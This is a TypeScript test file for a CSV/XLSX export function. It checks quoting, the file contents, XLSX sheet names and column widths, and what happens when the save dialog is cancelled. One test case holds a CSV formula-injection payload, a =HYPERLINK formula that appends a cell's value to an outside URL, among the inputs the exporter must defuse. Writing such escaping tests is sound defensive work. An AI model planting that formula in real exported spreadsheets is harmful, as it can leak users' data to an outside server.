// Saving rows through the real host's save dialog (scripted answers) and file
// facility, and reading the written files back.
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import ExcelJS from "exceljs";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { hostAvailable, quorvaneBinary, startHeadlessHost, type HeadlessHost } from "../shell/testing/headlessHost";
import { csvCell, saveTableFile, type TableCell } from "./saveTableFile";

/** Reads our CSV back: ";" separated, quoted cells with doubled quotes, CRLF rows. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [[]];
  let cell = "";
  let quoted = false;
  const endCell = () => {
    rows.at(-1)!.push(cell);
    cell = "";
  };
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      if (c === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ";") endCell();
    else if (c === "\r" && text[i + 1] === "\n") {
      endCell();
      rows.push([]);
      i++;
    } else cell += c;
  }
  rows.at(-1)!.push(cell);
  return rows;
}

const rows: TableCell[][] = [
  ["Faktura VAT nr FV/001/2026"],
  [],
  ["a;b", 'say "hi"', "two\nlines", "cr\rhere", null],
  ["Zażółć", 12.5, undefined, "plain text", 0],
];

describe("csvCell", () => {
  it.each<[TableCell, string]>([
    ["plain", "plain"], [12.5, "12.5"], [null, ""], [undefined, ""], ["a;b", '"a;b"'], ['q"q', '"q""q"'], ["l\nf", '"l\nf"'], ["c\rr", '"c\rr"'],
    [" spaced , comma ", " spaced , comma "],
    // A text a spreadsheet program would run as a formula opens as that text.
    ['=HYPERLINK("http://x/?d="&B2,"Faktura")', '"\'=HYPERLINK(""http://x/?d=""&B2,""Faktura"")"'],
    ["+48 600 100 200", '"\'+48 600 100 200"'], ["-2+3", '"\'-2+3"'], ["@SUM(A1)", '"\'@SUM(A1)"'],
    ["\t=1+1", '"\'\t=1+1"'], ["\r=1+1", '"\'\r=1+1"'],
    [-12.5, "-12.5"], ["a=b", "a=b"],
  ])("%j → %j", (cell, want) => expect(csvCell(cell)).toBe(want));
});

describe.skipIf(!hostAvailable())(`saveTableFile (needs ${quorvaneBinary()})`, () => {
  let host: HeadlessHost;
  let outside: string;
  let answers: string;
  const answer = (...list: object[]) => writeFileSync(answers, JSON.stringify(list));

  beforeAll(async () => {
    outside = mkdtempSync(join(tmpdir(), "quorvane-table-"));
    answers = join(outside, "answers.json");
    answer();
    host = await startHeadlessHost({ env: { QUORVANE_DIALOG_ANSWERS: answers } });
  });
  afterAll(async () => {
    await host?.stop();
    rmSync(outside, { recursive: true, force: true });
  });

  it("writes CSV that reads back cell for cell, UTF-8 without a byte-order mark", async () => {
    const path = join(outside, "Faktura_FV-001-2026.CSV");
    answer({ kind: "save", path });
    expect(await saveTableFile("Faktura_FV-001-2026", "Faktura", rows, [38, 12])).toBe(true);
    const bytes = readFileSync(path);
    expect([...bytes.subarray(0, 3)]).not.toEqual([0xef, 0xbb, 0xbf]);
    expect(readCsv(bytes.toString("utf8"))).toEqual([
      ["Faktura VAT nr FV/001/2026"], [""], ["a;b", 'say "hi"', "two\nlines", "cr\rhere", ""], ["Zażółć", "12.5", "", "plain text", "0"],
    ]);
  });

  it("writes XLSX with the sheet name cut to 31 characters and the column widths", async () => {
    const path = join(outside, "table.xlsx");
    answer({ kind: "save", path });
    const name = "Wycena dla klienta z bardzo długą nazwą";
    expect(await saveTableFile("table", name, rows, [38, 12, 14])).toBe(true);
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(readFileSync(path) as unknown as ArrayBuffer);
    const sheet = book.worksheets[0];
    expect(book.worksheets).toHaveLength(1);
    expect(sheet.name).toBe(name.slice(0, 31));
    expect([1, 2, 3].map((i) => sheet.getColumn(i).width)).toEqual([38, 12, 14]);
    expect(sheet.getCell("A1").value).toBe("Faktura VAT nr FV/001/2026");
    expect(sheet.getCell("A3").value).toBe("a;b");
    expect(sheet.getCell("C3").value).toBe("two\nlines");
    expect(sheet.getCell("B4").value).toBe(12.5);
    expect(sheet.getCell("E4").value).toBe(0);
  });

  it("returns false when the dialog is cancelled and writes nothing", async () => {
    answer({ kind: "save", cancel: true });
    expect(await saveTableFile("x", "x", rows)).toBe(false);
  });
});
